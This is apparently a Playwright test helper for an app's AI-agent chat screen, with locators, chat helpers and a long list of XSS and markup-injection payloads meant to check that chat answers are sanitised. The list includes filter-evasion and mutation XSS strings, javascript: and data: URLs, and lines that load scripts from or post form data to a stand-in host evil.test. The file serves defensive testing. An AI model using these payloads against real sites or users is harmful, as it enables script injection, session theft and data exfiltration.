import type { Page } from '@playwright/test';

import { expect, openInApp } from '../fixtures';

export function chatScreen(page: Page) {
  const screen = page.locator('app-aiagent-chat');
  return {
    screen,
    bubbles: screen.locator('.message .bubble'),
    input: screen.getByPlaceholder('Type your message...').locator('input'),
    send: screen.getByRole('button', { name: 'Send' }),
  };
}

export async function openChat(
  page: Page,
  mentortype = 'OrinChat',
): Promise<ReturnType<typeof chatScreen>> {
  await openInApp(page, `/aiagent-chat?mentortype=${mentortype}`);
  const chat = chatScreen(page);
  await expect(chat.bubbles.first()).toContainText('Hi there!');
  return chat;
}

export async function ask(chat: ReturnType<typeof chatScreen>, question: string): Promise<void> {
  await chat.input.fill(question);
  await chat.send.click();
}

/**
 * Answers that try to run code, leave the app or fetch from elsewhere: the classic filter-evasion
 * forms and the mutation cases, where markup changes meaning when it is parsed a second time.
 * Each one, if it worked, would open a dialog, set `__xss` or reach evil.test; the last few would
 * cover the screen with the app's own classes or follow a link in the app's own window.
 */
export const XSS_PAYLOADS: readonly string[] = [
  '<script>window.__xss = 1</script>',
  '<SCRIPT SRC=http://evil.test/xss.js></SCRIPT>',
  '<img src=x onerror="window.__xss = 2">',
  '<IMG SRC="javascript:alert(3);">',
  '<IMG SRC=JaVaScRiPt:alert(4)>',
  '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#53;&#41;>',
  '<IMG SRC="jav&#x09;ascript:alert(6);">',
  '<img src=x:alert(alt) onerror=eval(src) alt=7>',
  '<img """><script>window.__xss = 8</script>">',
  '<IMG SRC=# onmouseover="window.__xss = 9">hover me',
  '<svg onload="window.__xss = 10">',
  '<svg><script>window.__xss = 11</script></svg>',
  '<svg><animate onbegin="window.__xss = 12" attributeName=x dur=1s>',
  '<svg><a xlink:href="javascript:alert(13)"><text x="20" y="20">svg link</text></a></svg>',
  "<svg><use href=\"data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='1' onerror='alert(14)'/&gt;&lt;/svg&gt;#x\"/></svg>",
  '<a href="javascript:alert(15)">a javascript: link</a>',
  '<a href=" &#14;  javascript:alert(16)">a spaced javascript: link</a>',
  '<a href="jav&#x0A;ascript:alert(17)">a broken-up javascript: link</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxOCk8L3NjcmlwdD4=">a data: link</a>',
  '<iframe srcdoc="<script>parent.__xss = 19</script>"></iframe>',
  '<iframe src="javascript:alert(20)"></iframe>',
  '<base href="http://evil.test/"><img src="pixel.gif" alt="">',
  '<form action="javascript:alert(22)"><button>go</button></form>',
  '<form action="http://evil.test/steal"><input name=q value=x><button formaction="javascript:alert(23)">send</button></form>',
  '<body onload="window.__xss = 24">',
  '<details open ontoggle="window.__xss = 25">details</details>',
  '<input autofocus onfocus="window.__xss = 26">',
  '<video><source onerror="window.__xss = 27"></video>',
  '<audio src=x onerror="window.__xss = 28">',
  '<object data="javascript:alert(29)"></object>',
  '<embed src="data:text/html,<script>alert(30)</script>">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(31)">',
  '<link rel=stylesheet href="http://evil.test/x.css">',
  '<style>@import "http://evil.test/x.css"; body { background: url(http://evil.test/bg.png) }</style>',
  '<div style="background-image: url(http://evil.test/bg.png)">styled</div>',
  '<img src="http://evil.test/pixel.gif" alt="tracker">',
  '<img srcset="http://evil.test/a.png 1x" alt="">',
  '<video poster="http://evil.test/poster.png"></video>',
  '<table background="http://evil.test/bg.png"><tr><td>cell</td></tr></table>',
  '<template><script>window.__xss = 40</script></template>',
  '<<script>script>window.__xss = 41<</script>/script>',
  '<scr<script>ipt>window.__xss = 42</scr</script>ipt>',
  '<!--<img src="--><img src=x onerror="window.__xss = 43"//">',
  '<noscript><p title="</noscript><img src=x onerror=window.__xss=44>">',
  '<math><mtext><table><mglyph><style><img src=x onerror=window.__xss=45></style></mglyph></table></mtext></math>',
  '<svg></p><style><a id="</style><img src=1 onerror=window.__xss=46>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__xss=47>',
  '<xmp><img src=x onerror=window.__xss=48></xmp>',
  '<textarea></textarea><img src=x onerror=window.__xss=49>',
  // Markup that would take over the screen with the app's own styles, or lead the app away.
  '<a href="https://elsewhere.example/" class="ion-page"> </a>Hi!',
  '<p class="ion-page" id="main-content" style="position:fixed;inset:0;z-index:99999">cover</p>',
  '<span class="ion-hide" role="alert" tabindex="0">a span</span>',
  '<a href="/login" target="_self">an in-app link</a>',
  '<a href="#top">a link to a place in the page</a>',
  '<div class="ion-page" id="main-content" style="position:fixed;inset:0" onclick="window.__xss = 51">a div</div>',
  '<table><tr><td colspan="2" class="ion-page" onmouseover="window.__xss = 52" style="position:fixed">cell</td></tr></table>',
  '<img src="http://evil.test/sized.gif" width="300" height="200" alt="sized tracker">',
  '<ol start="2" type="a" onmouseover="window.__xss = 53"><li value="4" onfocus="window.__xss = 53" tabindex="0">item</li></ol>',
  '<b onclick="window.__xss = 50">bold <i>and</i> <script>window.__xss = 50</script>safe</b>',
];

/** Layout an answer may carry, which must come through as it is. */
export const SAFE_LAYOUT =
  '<div>Line one</div><div>Line two</div>' +
  '<p><del>struck</del> <ins>inserted</ins> <span lang="fr">oui</span></p>' +
  '<dl><dt>Term</dt><dd>Meaning</dd></dl>' +
  '<table><caption>Marks</caption><colgroup><col span="2"></colgroup>' +
  '<thead><tr><th colspan="2">Both terms</th></tr></thead>' +
  '<tbody><tr><td>Spring</td><td>Autumn</td></tr></tbody>' +
  '<tfoot><tr><td colspan="2">Total</td></tr></tfoot></table>' +
  '<ol start="3"><li>third</li><li>fourth</li></ol>' +
  '<ol reversed><li>two</li><li>one</li></ol>' +
  '<p dir="rtl">مرحبا</p>' +
  '<img src="assets/imgs/profile.png" alt="sized" width="96" height="64">';
